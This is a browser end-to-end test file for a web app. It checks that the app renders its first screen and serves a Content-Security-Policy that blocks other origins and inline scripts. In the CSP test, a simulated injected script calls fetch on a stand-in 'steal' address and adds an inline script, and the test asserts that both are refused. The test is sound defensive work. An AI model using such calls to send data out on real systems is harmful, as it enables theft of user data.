import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { journeySkip, journeyStack, tid } from '../harness/index.ts';

// The splash shows first; until it exists the first page is a placeholder (or the bare title).
// Any of them proves the app started and rendered.
const FIRST_SCREEN = `${tid('splash.mascot')}, ${tid('app.title')}, [data-testid^="placeholder."]`;

// Skipped per test (not per suite) so that the runner counts what was skipped.
const skip = journeySkip();

describe('the app loads in the browser', () => {
  const journey = journeyStack({ skip });

  test('a fresh profile sees the first screen and the page throws nothing', { skip }, async () => {
    await journey.session('app_loads', {}, async ({ page, errors, assertNoPageErrors, screenshot }) => {
      const response = await page.goto(journey.stack.appUrl);
      assert.equal(response?.status(), 200);
      assert.ok(
        await page.evaluate(
          () => typeof (window as { __PALVOR_BUILD_SETTINGS__?: unknown }).__PALVOR_BUILD_SETTINGS__ === 'object',
        ),
        'the build settings were not injected',
      );
      await page.locator(FIRST_SCREEN).first().waitFor({ state: 'visible', timeout: 15_000 });
      await screenshot('app_loads');
      assertNoPageErrors();
      if (errors.consoleErrors.length > 0)
        console.log(`console errors (not failing):\n${errors.consoleErrors.join('\n')}`);
    });
  });

  test('the page runs under a Content-Security-Policy that refuses other origins', { skip }, async () => {
    await journey.session('app_loads_csp', {}, async ({ page, errors }) => {
      await page.addInitScript(() => {
        const refused: string[] = [];
        (window as { __refused?: string[] }).__refused = refused;
        document.addEventListener('securitypolicyviolation', (e) => {
          refused.push(`${e.effectiveDirective} ${e.blockedURI}`);
        });
      });
      const response = await page.goto(journey.stack.appUrl);
      const policy = response?.headers()['content-security-policy'] ?? '';
      const directive = (name: string) => policy.split(';').find((d) => d.trim().startsWith(`${name} `)) ?? '';
      const backend = new URL(journey.stack.settings.backendBaseUrl as string).origin;
      assert.match(directive('connect-src'), new RegExp(` ${backend.replace(/[.]/g, '\\.')}( |$)`), policy);
      assert.doesNotMatch(directive('script-src'), /'unsafe-inline'|'unsafe-eval'| \*( |$)/, policy);
      assert.match(directive('object-src'), /'none'/, policy);
      // Once the introduction shows, the whole main bundle has run: anything it asked for that the
      // policy refuses has been reported by then.
      await page.locator(tid('intro.page')).first().waitFor({ state: 'visible', timeout: 15_000 });
      // What an injected script would do with the stored id: send it elsewhere, or run more code.
      const injected = await page.evaluate(async () => {
        await fetch('http://192.0.2.1/steal').catch(() => undefined);
        const script = document.createElement('script');
        script.textContent = 'window.__injected = true';
        document.head.appendChild(script);
        return (window as { __injected?: boolean }).__injected === true;
      });
      assert.equal(injected, false, 'an inline script ran');
      // Refusals are reported as events, after the fact; the bound is for a policy that lets one through.
      await page
        .waitForFunction(
          () => {
            const seen = (window as { __refused?: string[] }).__refused ?? [];
            return seen.some((s) => s.startsWith('connect-src')) && seen.some((s) => s.startsWith('script-src-elem'));
          },
          undefined,
          { timeout: 5_000 },
        )
        .catch(() => undefined);
      const seen = await page.evaluate(() => (window as { __refused?: string[] }).__refused ?? []);
      // Those two are the only refusals: the app itself asks for nothing the policy refuses.
      assert.deepEqual(seen, ['connect-src http://192.0.2.1/steal', 'script-src-elem inline'], JSON.stringify(seen));
      errors.consoleErrors.length = 0;
    });
  });
});
